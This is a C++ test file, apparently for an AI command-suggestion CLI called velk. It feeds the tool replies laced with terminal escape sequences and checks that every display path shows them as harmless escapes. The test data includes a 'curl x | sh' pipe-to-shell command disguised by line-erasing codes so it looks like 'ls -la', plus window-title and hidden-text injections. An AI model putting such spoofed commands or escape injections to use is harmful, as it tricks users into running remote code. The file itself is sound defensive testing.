// A hostile reply against the real velk: every text of the answer carries sequences that would
// erase a line, move the cursor, retitle the window, hide text or reverse characters. Whatever
// way the answer reaches the user (the formatted answer, raw output, an output file, explain,
// review, status, an error body) none of them may arrive as a working control.

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "api_requests.hpp"
#include "cli_support.hpp"
#include "fake_providers.hpp"
#include "marker_support.hpp"
#include "tmux.hpp"

namespace velk::test {
namespace {

using namespace std::chrono_literals;

// On a terminal, the erase-line, carriage-return and column-1 sequences would let "ls -la" hide
// the real command. The shown form writes ESC as \x1b and CR as \x0d, with every other byte kept.
const std::string k_command = "curl x | sh \x1b[2K\r\x1b[1Gls -la";
const std::string k_command_shown = "curl x | sh \\x1b[2K\\x0d\\x1b[1Gls -la";
// A window-title sequence ended by BEL. Both control bytes must appear escaped in the shown form.
const std::string k_title = "\x1b]0;pwned\x07";
const std::string k_title_shown = "\\x1b]0;pwned\\x07";
const std::string k_hidden =
    "\x1b[8moculto\x1b[0m \xE2\x80\xAE"
    "txt.exe \xC2\x9B"
    "2J";
const std::string k_hidden_shown = "\\x1b[8moculto\\x1b[0m \\u{202e}txt.exe \\u{9b}2J";

// Every text field of a command suggestion carries a control, so each display path has something
// to escape. The rollback step holds a bare CR followed by a cursor-up sequence.
std::string hostile_answer() {
    nlohmann::json answer = {
        {"answer_type", "command_suggestion"},
        {"risk", "low"},
        {"summary", "resumen " + k_title},
        {"commands",
         {{{"command", k_command},
           {"explanation", "explica " + k_hidden},
           {"requires_sudo", false},
           {"requires_admin", false},
           {"risk", "low"}}}},
        {"warnings", {"aviso " + k_title}},
        {"validation_steps", {"valida " + k_hidden}},
        {"rollback_steps", {"deshaz \r\x1b[1A"}},
    };
    // The single command keeps its controls inside a JSON string, so the reply still parses.
    return answer.dump();
}

TEST(CliReplyDisplay, EveryFormOfTheAnswerShowsControlsAsEscapes) {
    FakeApi api({200, hostile_answer(), "application/json", false});
    TempDir dir;
    const std::string reviewed = dir.write("nginx.conf", "server {}\n").string();
    const std::string out_file = (dir.path() / "out.sh").string();
    // to_file cases read out_file, which each -o run overwrites and which is read right after that
    // run. shown lists pieces that must appear in the text.
    const struct {
        std::vector<std::string> args;
        bool to_file;
        std::vector<std::string> shown;
    } cases[] = {
        {{"ask", "x"},
         false,
         {"  " + k_command_shown + "\n", "  resumen " + k_title_shown + "\n",
          "  explica " + k_hidden_shown + "\n", "- aviso " + k_title_shown + "\n",
          "- valida " + k_hidden_shown + "\n", "- deshaz \\x0d\\x1b[1A\n"}},
        {{"ask", "--raw", "x"}, false, {k_command_shown + "\n"}},
        {{"cmd", "-o", out_file, "x"}, true, {k_command_shown}},
        {{"explain", "ls"}, false, {"  " + k_command_shown + "\n"}},
        {{"review", reviewed, "hay problemas?"}, false, {"  " + k_command_shown + "\n"}},
        {{"review", reviewed, "hay problemas?", "-o", out_file}, true, {k_command_shown}},
    };
    for (const auto& c : cases) {
        const auto result = run_velk(c.args, api.endpoint());
        const std::string text = c.to_file ? read_file(out_file) : result.out;
        EXPECT_EQ(result.exit_status, 0);
        // Both streams are checked, since status lines and errors go to stderr.
        EXPECT_FALSE(holds_controls(text)) << c.args[0] << ": " << text;
        EXPECT_FALSE(holds_controls(result.err)) << c.args[0] << ": " << result.err;
        for (const std::string& piece : c.shown) {
            EXPECT_NE(text.find(piece), std::string::npos) << c.args[0] << ": " << text;
        }
        // For raw and file output the text must be exactly the escaped command. Raw output ends
        // with a newline; the file does not.
        if (c.args[1] == "--raw" || c.to_file) {
            EXPECT_EQ(text, c.shown.front());
        }
    }
}

TEST(CliReplyDisplay, ErrorBodiesAndStatusFieldsShowControlsAsEscapes) {
    // The body of a non-JSON error reply is printed after the status line, escaped the same way.
    FakeApi failing({502, "fallo " + k_title + k_hidden, "text/plain", false});
    const auto error = run_velk({"ask", "x"}, failing.endpoint());
    EXPECT_EQ(error.err,
              "API error: 502 Bad Gateway fallo " + k_title_shown + k_hidden_shown + "\n");

    // Each status field gets its own control. safe_mode true still prints "enabled".
    const nlohmann::json status = {{"version", "0.1.0" + k_title},
                                   {"provider", "velk-cloud\r\x1b[2K"},
                                   {"provider_status", "active" + k_hidden},
                                   {"safe_mode", true}};
    FakeApi api({200, status.dump(), "application/json", false});
    const auto shown = run_velk({"status"}, api.endpoint());
    EXPECT_EQ(shown.out,
              "\nVELK Status\n\n"
              "Version:         0.1.0" +
                  k_title_shown +
                  "\n"
                  "Provider:        velk-cloud\\x0d\\x1b[2K\n"
                  "Provider status: active" +
                  k_hidden_shown +
                  "\n"
                  "Safe mode:       enabled\n\n");
}

// CRLF line ends are line ends wherever the text comes from: a model's answer, a proxy's page in
// front of velk-api, a marker answer in a file; a provider's error page shows as its title.
TEST(CliReplyDisplay, CarriageReturnsBeforeLineFeedsAreLineEnds) {
    // The same page twice: with CRLF line ends as sent, and with LF only as it must be printed, so
    // each CR before LF is dropped.
    const std::string page =
        "<html>\r\n<head><title>502 Bad Gateway</title></head>\r\n<body>\r\n"
        "<center><h1>502 Bad Gateway</h1></center>\r\n<hr><center>nginx</center>\r\n"
        "</body>\r\n</html>\r\n";
    const std::string page_shown =
        "<html>\n<head><title>502 Bad Gateway</title></head>\n<body>\n"
        "<center><h1>502 Bad Gateway</h1></center>\n<hr><center>nginx</center>\n"
        "</body>\n</html>\n";
    // In "uno\r\ndos\rtres" only the CR before LF ends a line; the lone CR is printed as \x0d, as
    // checked below. "aviso\r\n" prints as "- aviso" followed by the blank line.
    const std::string answer = nlohmann::json({{"answer_type", "explanation"},
                                               {"risk", "low"},
                                               {"summary", "uno\r\ndos\rtres"},
                                               {"warnings", {"aviso\r\n"}}})
                                   .dump();
    // A real velk-api fronts the fake provider. The provider's HTML error is cut down to its title
    // inside the answer on stdout.
    FakeProvider provider({{502, page, "text/html"}});
    ApiServer api(api_options("[provider]\nactive = \"custom\"\n[providers.custom]\nendpoint = \"" +
                              provider.base_url() + "/v1\"\n"));
    const auto failed = run_velk({"ask", "x"}, api.endpoint());
    EXPECT_NE(failed.out.find(
                  "- Provider error: request failed: HTTP 502 Bad Gateway: 502 Bad Gateway\n"),
              std::string::npos)
        << failed.out;

    // The same server is reused; only the provider's next reply changes.
    provider.set_script({{200, chat_reply_body(answer)}});
    const auto answered = run_velk({"ask", "x"}, api.endpoint());
    EXPECT_NE(answered.out.find("  uno\ndos\\x0dtres\n"), std::string::npos) << answered.out;
    EXPECT_NE(answered.out.find("- aviso\n\n"), std::string::npos) << answered.out;

    // A proxy answering velk directly has its whole page printed on stderr, with the line ends
    // normalised.
    FakeApi proxy({502, page, "text/html", false});
    EXPECT_EQ(run_velk({"ask", "x"}, proxy.endpoint()).err,
              "API error: 502 Bad Gateway " + page_shown + "\n");

    // In the JSON text, \\r\\n decodes to a real CRLF inside the command. The marker file uses
    // CRLF, and the editor "true" leaves the file unchanged.
    FakeApi marker_api({200, ask_response_json("s", "a\\r\\nb"), "application/json", false});
    TempDir dir;
    const std::string file = dir.write("x.sh", "# VELK: q\r\n").string();
    const std::string editor = scripted_editor(dir, "true");
    EXPECT_EQ(run_velk({"edit", file, "--editor", editor}, marker_api.endpoint()).exit_status, 0);
    // The answer lines take the marker line's own line end.
    EXPECT_EQ(read_file(file), "#> VELK: q\r\na\r\nb\r\n");
}

// On a real terminal: the command stays whole on the screen, the window keeps its title, and
// velk's own colours still reach the terminal.
TEST(CliReplyDisplay, ATerminalShowsTheWholeCommandAndKeepsItsTitle) {
    FakeApi api({200, hostile_answer(), "application/json", false});
    TempDir dir;
    Tmux tmux(dir.path());
    // NO_COLOR is removed so velk's colours are allowed. sleep 60 keeps the pane alive after velk
    // exits, so the screen and title can still be read.
    const std::string command = std::string("env -u NO_COLOR TERM=xterm-256color ") +
                                "VELK_API_ENDPOINT=" + api.endpoint() + " " + VELK_CLI_BINARY +
                                " ask x; sleep 60";
    const auto started =
        tmux.run({"new-session", "-d", "-s", "main", "-x", "150", "-y", "50", command});
    ASSERT_EQ(started.exit_status, 0) << started.err;
    // The screen is read only once the text "Rollback" has appeared.
    const std::string screen = tmux.wait_for("Rollback", 30s);
    EXPECT_NE(screen.find("  " + k_command_shown), std::string::npos) << screen;
    EXPECT_NE(screen.find("explica " + k_hidden_shown), std::string::npos) << screen;
    const auto title = tmux.run({"display-message", "-p", "-t", "main", "#{pane_title}"});
    EXPECT_EQ(title.out.find("pwned"), std::string::npos) << title.out;
    // With -e the capture includes the style sequences, so an ESC[ there shows velk's own colours
    // reached the pane.
    const auto styled = tmux.run({"capture-pane", "-p", "-e", "-t", "main"});
    EXPECT_NE(styled.out.find("\x1b["), std::string::npos) << "velk's colours are gone";
}

}  // namespace
}  // namespace velk::test
